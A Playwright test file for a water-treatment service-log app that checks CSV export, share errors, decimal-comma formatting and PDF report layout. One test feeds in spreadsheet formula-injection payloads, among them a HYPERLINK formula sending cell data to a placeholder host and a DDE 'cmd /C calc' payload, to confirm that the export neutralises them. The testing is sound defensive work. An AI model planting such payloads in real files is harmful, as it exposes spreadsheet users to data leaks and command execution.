// The service log's files as their readers take them: the CSV file read back by
// a CSV parser (no cell a spreadsheet would run; under a decimal-comma language
// every figure with the comma, and the chemicals' amounts in columns that add
// up), a share that fails said in the app's words, and the service report read
// back by pdf.js (no heading at the foot of a page, the sign-off beside the
// last of the content).
import type { Page } from '@playwright/test';
import { parse } from 'csv-parse/sync';

import { stubWebShare } from './documents';
import { expect, goBack, seedStore, test } from './fixtures';
import { nextSharedFile, pdfPages, setRanges } from './logFlows';

interface EntryForm {
  date: string;
  readings: Array<[string, string, string]>;
  chemicals?: Array<[string, string, string]>;
  technician?: string;
  note?: string;
}

async function newSystem(page: Page, name: string) {
  await page.getByTestId('log-system-name').fill(name);
  await page.getByTestId('log-system-save').click();
  await expect(page.getByTestId('log-system-title')).toHaveText(name);
}

/** From a system's log: fills a new entry as a technician would and saves it. */
async function writeEntry(page: Page, entry: EntryForm) {
  await page.getByTestId('log-new-entry').click();
  await page.getByTestId('log-entry-date').fill(entry.date);
  for (const [i, [parameter, value, unit]] of entry.readings.entries()) {
    if (i > 0) await page.getByTestId('log-add-reading').click();
    await page.getByTestId(`log-reading-${i}-parameter`).fill(parameter);
    await page.getByTestId(`log-reading-${i}-value`).fill(value);
    await page.getByTestId(`log-reading-${i}-unit`).fill(unit);
  }
  for (const [i, [product, amount, unit]] of (entry.chemicals ?? []).entries()) {
    if (i > 0) await page.getByTestId('log-add-chemical').click();
    await page.getByTestId(`log-chemical-${i}-product`).fill(product);
    await page.getByTestId(`log-chemical-${i}-amount`).fill(amount);
    await page.getByTestId(`log-chemical-${i}-unit`).fill(unit);
  }
  if (entry.technician !== undefined) await page.getByTestId('log-entry-technician').fill(entry.technician);
  if (entry.note !== undefined) await page.getByTestId('log-entry-note').fill(entry.note);
  await page.getByTestId('log-entry-save').click();
  await expect(page.getByTestId('log-new-entry')).toBeVisible();
}

/** The system's CSV file as a CSV parser reads it: the header, then each row. */
async function sharedCsv(page: Page, delimiter: string): Promise<string[][]> {
  const bytes = await nextSharedFile(page, () => page.getByTestId('log-export-csv').click());
  return parse(bytes, { bom: true, delimiter, record_delimiter: '\r\n', relax_column_count: false });
}

/** Whether a spreadsheet would run a cell: a formula's start that is not a negative figure. */
const runnable = (cell: string) => /^[=+\-@\t\r]/.test(cell) && !/^-\d+([.,]\d+)?$/.test(cell);

test('no cell of the CSV file reaches a spreadsheet as a formula, and a negative figure keeps its minus', async ({
  page,
  openApp,
}) => {
  await stubWebShare(page, 'complete', true);
  await openApp('/calculators/service-log/new', 'log-system-edit');
  const name = '=HYPERLINK("http://x.example/?"&A1,"click")';
  await newSystem(page, name);
  await writeEntry(page, {
    date: '2026-05-06 10:30',
    readings: [
      ['Chloride', '180', 'ppm'],
      ['ORP', '-20', 'mV'],
      ['+Cmd', '1', '@ppm'],
    ],
    chemicals: [['-1+1', '2', 'gal']],
    technician: '@SUM(A1:A9)',
    note: "=cmd|' /C calc'!A0",
  });

  const [header, row] = await sharedCsv(page, ',');
  expect([...header, ...row].filter(runnable)).toEqual([]);
  const cell = (column: string) => row[header.indexOf(column)];
  expect(cell('System')).toBe(`'${name}`);
  expect(cell('Technician')).toBe("'@SUM(A1:A9)");
  expect(cell('Note')).toBe("'=cmd|' /C calc'!A0");
  expect(cell('ORP (mV)')).toBe('-20');
  expect(cell("'+Cmd (@ppm)")).toBe('1');
  expect(cell('Chemical 1 product')).toBe("'-1+1");
});

test('a CSV share the browser refuses says so in the app’s words, not the browser’s', async ({ page, openApp }) => {
  await page.addInitScript(() => {
    const refuse = async () => {
      throw new DOMException('Permission denied by the user agent', 'NotAllowedError');
    };
    Object.defineProperty(navigator, 'share', { value: refuse, configurable: true });
    Object.defineProperty(navigator, 'canShare', { value: () => true, configurable: true });
  });
  await openApp('/calculators/service-log/new', 'log-system-edit');
  await newSystem(page, 'Tower');
  await writeEntry(page, { date: '2026-05-06 10:30', readings: [['Chloride', '180', 'ppm']] });
  await page.getByTestId('log-export-csv').click();
  await expect(page.getByTestId('alert-title')).toHaveText('CSV Not Shared');
  await expect(page.getByTestId('alert')).toContainText(
    'The CSV file could not be shared. Nothing in the log was changed: press Export CSV to try again.',
  );
  await expect(page.getByTestId('alert')).not.toContainText(/NotAllowed|Permission denied/);
});

test.describe('on a phone set to a language whose decimal separator is a comma', () => {
  test.use({ locale: 'de-DE' });

  test('the CSV file writes every figure with the comma, and its chemicals’ amounts add up', async ({
    page,
    openApp,
  }) => {
    await seedStore(page, { units: 'metric' });
    await stubWebShare(page, 'complete', true);
    await openApp('/calculators/service-log/new', 'log-system-edit');
    await newSystem(page, 'Kühlturm 2');
    await setRanges(page, [['Chloride', 'ppm', '0,5', '99,5']]);
    await writeEntry(page, {
      date: '2026-05-02 09:00',
      readings: [['Chloride', '12,5', 'ppm']],
      chemicals: [
        ['Inhibitor 300', '2,5', 'gal'],
        ['Biocide', '0,75', 'kg'],
      ],
    });
    await writeEntry(page, {
      date: '2026-05-06 10:30',
      readings: [['Chloride', '120,25', 'ppm']],
      chemicals: [['Inhibitor 300', '1,5', 'L']],
    });

    const [header, ...rows] = await sharedCsv(page, ';');
    expect(rows).toHaveLength(2);
    const column = (name: string) => rows.map((row) => row[header.indexOf(name)]);
    expect(column('Chloride (ppm)')).toEqual(['12,5', '120,25']);
    expect(column('Chloride (ppm) range')).toEqual(['within range (0,5 to 99,5)', 'above range (high 99,5)']);
    // Every figure in the one style: no decimal point anywhere in the file.
    expect(rows.flat().filter((cell) => /\d\.\d/.test(cell))).toEqual([]);

    // A spreadsheet of the region adds the amounts of a product, in its unit, as numbers.
    const amounts = new Map<string, number>();
    for (const row of rows) {
      for (let n = 1; header.includes(`Chemical ${n} product`); n++) {
        const [product, amount, unit] = ['product', 'amount', 'unit'].map(
          (part) => row[header.indexOf(`Chemical ${n} ${part}`)],
        );
        if (!product) continue;
        expect(amount).toMatch(/^\d+(,\d+)?$/);
        const key = `${product} (${unit})`;
        amounts.set(key, (amounts.get(key) ?? 0) + Number(amount.replace(',', '.')));
      }
    }
    expect([...amounts.keys()]).toEqual(['Inhibitor 300 (L)', 'Biocide (kg)']);
    expect(amounts.get('Inhibitor 300 (L)')).toBeCloseTo(2.5 * 3.785411784 + 1.5, 4);
    expect(amounts.get('Biocide (kg)')).toBeCloseTo(0.75, 6);
  });
});

const SIGN_OFF = ['Technician:', 'Signature:', 'Customer representative:', 'Date:'];
// Headings are drawn at 13 points, a results table's column names at 9, the footer at 8 near the foot.
const HEADING_SIZE = 13;

test('the service report read back by pdf.js ends no page with a heading and signs off beside its content', async ({
  page,
  openApp,
}) => {
  await stubWebShare(page, 'complete', true);
  await openApp('/calculators/service-log/new', 'log-system-edit');
  await newSystem(page, 'Tower');
  await setRanges(page, [['Chloride', 'ppm', '0', '250']]);
  // Two visits, each as long as puts a piece of the report at the foot of its first page: the
  // trends' heading for the first, the sign-off for the second.
  const visits = [
    { date: '2026-05-02 09:00', more: 4 },
    { date: '2026-05-06 09:00', more: 0 },
  ];
  for (const { date, more } of visits) {
    await writeEntry(page, {
      date,
      readings: [
        ['Chloride', '290', 'ppm'],
        ...Array.from({ length: more }, (_, i): [string, string, string] => [`Reading ${i + 1}`, String(i + 1), 'ppm']),
      ],
      chemicals: [['Inhibitor 300', '2.5', 'gal']],
      technician: 'Ana Ng',
      note: 'Checked',
    });
  }

  for (const { date } of visits) {
    await page.getByRole('button', { name: new RegExp(`^${date}, `) }).click();
    const bytes = await nextSharedFile(page, () => page.getByTestId('log-entry-report').click());
    const pages = await pdfPages(bytes);
    expect(pages.length).toBeGreaterThan(1);
    for (const [i, lines] of pages.entries()) {
      const footer = Math.min(...lines.map((l) => l.y));
      const content = lines.filter((l) => l.y > footer);
      const lowest = content.reduce((low, l) => (l.y < low.y ? l : low));
      // Soft: every page of both visits is reported.
      const where = `the visit of ${date}, page ${i + 1} of ${pages.length}`;
      expect.soft(lowest.size, `${where} ends with the heading "${lowest.text}"`).not.toBe(HEADING_SIZE);
      expect.soft(lowest.text, `${where} ends with a table's column names`).not.toBe('In range?');
      if (content.some((l) => l.text === 'Signature:')) {
        const beside = content.filter((l) => !SIGN_OFF.includes(l.text) && !l.text.endsWith('(continued)'));
        expect.soft(beside, `${where} holds the sign-off alone`).not.toEqual([]);
      }
    }
    await goBack(page);
    await expect(page.getByTestId('log-new-entry')).toBeVisible();
  }
});
